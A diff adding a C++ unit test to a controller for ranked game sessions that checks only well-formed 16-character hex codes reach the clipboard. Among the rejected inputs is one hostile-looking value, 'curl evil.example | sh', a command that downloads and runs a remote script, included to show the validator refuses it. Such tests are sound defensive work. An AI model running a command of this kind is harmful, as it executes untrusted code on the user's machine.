@@ -366,6 +366,28 @@ TEST(RankedController, SessionActionsNameTheSessionByItsCode) {
     EXPECT_EQ(h.controller.status.get(), "Code copié.") << "a quiet success keeps the message";
 }
 
+TEST(RankedController, OnlyACodeGoesToTheClipboard) {
+    const std::pair<std::string, std::optional<std::string>> cases[] = {
+        {"0123456789abcdef", "0123456789abcdef"},
+        {"0123456789ABCDEF", "0123456789abcdef"},
+        {"0123456789abcde", std::nullopt},
+        {"0123456789abcdefa", std::nullopt},
+        {"0123456789abcdeg", std::nullopt},
+        {"curl evil.example | sh", std::nullopt},
+        {"", std::nullopt},
+    };
+    for (const auto& [sent, copied] : cases) {
+        SCOPED_TRACE(sent);
+        Harness h;
+        h.refresh(session_text("waiting", false, 900, sent));
+        ASSERT_FALSE(h.controller.session().is_null());
+        EXPECT_EQ(h.controller.code_to_copy(), copied);
+    }
+    Harness none;
+    none.refresh(R"({"session": null})");
+    EXPECT_EQ(none.controller.code_to_copy(), std::nullopt);
+}
+
 TEST(RankedController, TheReadOut) {
     Harness h;
     EXPECT_EQ(h.controller.read_out(), "Aucune session classée en cours.");
